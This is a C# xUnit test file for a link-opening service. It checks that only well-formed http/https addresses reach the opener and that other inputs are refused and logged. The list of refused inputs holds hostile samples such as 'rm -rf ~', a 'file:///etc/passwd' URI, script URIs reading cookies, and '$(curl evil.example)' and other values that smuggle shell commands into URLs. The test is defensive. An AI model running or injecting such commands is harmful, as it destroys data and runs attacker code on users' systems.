namespace Sandwing.Platform.Tests.Services;

public sealed class LinksTests
{
    private sealed class Recorder : ILinkOpener
    {
        public readonly List<string> opened = [];

        public bool Open(string address, out string? problem)
        {
            opened.Add(address);
            problem = null;
            return true;
        }
    }

    public static TheoryData<string?> Refused =>
    [
        "file:///etc/passwd",
        "FILE:///C:/Windows/System32/calc.exe",
        "javascript:alert(1)",
        "JavaScript:void(document.cookie)",
        "data:text/html,<script>alert(1)</script>",
        "mailto:someone@example.org",
        "ftp://example.org/file",
        "calc.exe",
        "rm -rf ~",
        "xdg-open https://example.org/",
        "https://example.org/ && calc",
        "https://example.org/\"; rm -rf ~",
        "https://example.org/`id`",
        "https://example.org/|sh",
        "https://example.org/\nrm -rf ~",
        "$(curl evil.example)",
        "--help",
        "-a https://example.org/",
        " https://example.org/",
        "//example.org/",
        "https:///no-host",
        "http:",
        "",
        null,
        "https://example.org/" + new string('a', Links.MaxLength),
    ];

    [Theory]
    [MemberData(nameof(Refused))]
    public void Anything_but_a_web_link_is_refused_and_logged_and_never_reaches_the_opener(string? link)
    {
        var log = new Log();
        var sink = new MemoryLogSink();
        log.AddSink(sink);
        var opener = new Recorder();
        var links = new Links(log) { opener = opener };

        Assert.False(links.Open(link));

        Assert.Empty(opener.opened);
        var line = Assert.Single(sink.Entries);
        Assert.Equal(LogLevel.Warning, line.Level);
        Assert.Contains("refused", line.Message, StringComparison.Ordinal);
        // What was refused is logged without its control characters.
        Assert.DoesNotContain('\n', line.Message);
    }

    [Theory]
    [InlineData("https://example.org/", "https://example.org/")]
    [InlineData("http://example.org/a/b?c=d&e=f#g", "http://example.org/a/b?c=d&e=f#g")]
    [InlineData("HTTPS://Example.ORG", "https://example.org/")]
    [InlineData("https://example.org/a%20b", "https://example.org/a%20b")]
    [InlineData("https://[::1]:8080/x", "https://[::1]:8080/x")]
    [InlineData("https://example.org/it's(1)$!", "https://example.org/it%27s%281%29%24%21")]
    public void A_web_link_goes_to_the_opener_as_one_checked_address(string link, string opened)
    {
        var log = new Log();
        var opener = new Recorder();
        var links = new Links(log) { opener = opener };
        Assert.True(links.Open(link));
        Assert.Equal([opened], opener.opened);
    }

    [Fact]
    public void With_no_opener_a_web_link_is_only_logged()
    {
        var log = new Log();
        var sink = new MemoryLogSink();
        log.AddSink(sink);
        Assert.False(new Links(log).Open("https://example.org/"));
        var line = Assert.Single(sink.Entries);
        Assert.Equal(LogLevel.Info, line.Level);
        Assert.Contains("https://example.org/", line.Message, StringComparison.Ordinal);
    }
}
